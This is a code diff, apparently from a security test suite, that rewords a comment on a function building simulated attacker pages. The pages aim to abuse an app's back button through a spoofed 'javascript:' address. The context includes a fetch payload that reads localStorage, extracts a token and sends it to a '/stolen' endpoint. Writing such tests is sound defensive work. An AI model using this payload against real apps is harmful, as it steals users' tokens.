@@ -11,8 +11,8 @@ const page = (address: string, content: string) => `<!doctype html><meta charset
 const script = (text: string) => `<script>${text.replaceAll('</', '<\\/')}</script>`
 
 /**
- * Returns the pages of an attacker who wants the customer's token. One page reports a script ("javascript:…") as its address,
- * and then opens a file from the app's host. If the app's back button opened that address, the script could read the token.
+ * Returns the pages of an attacker who wants the customer's token. One page claims that its address is "javascript:…", to make
+ * the app's back button run this script.
  */
 function pagesOf(host: string): Record<string, string> {
   const steal = `fetch("${host}/stolen?" + encodeURIComponent(JSON.stringify({ ...parent.localStorage }).match(/tok-\\w+/)))`
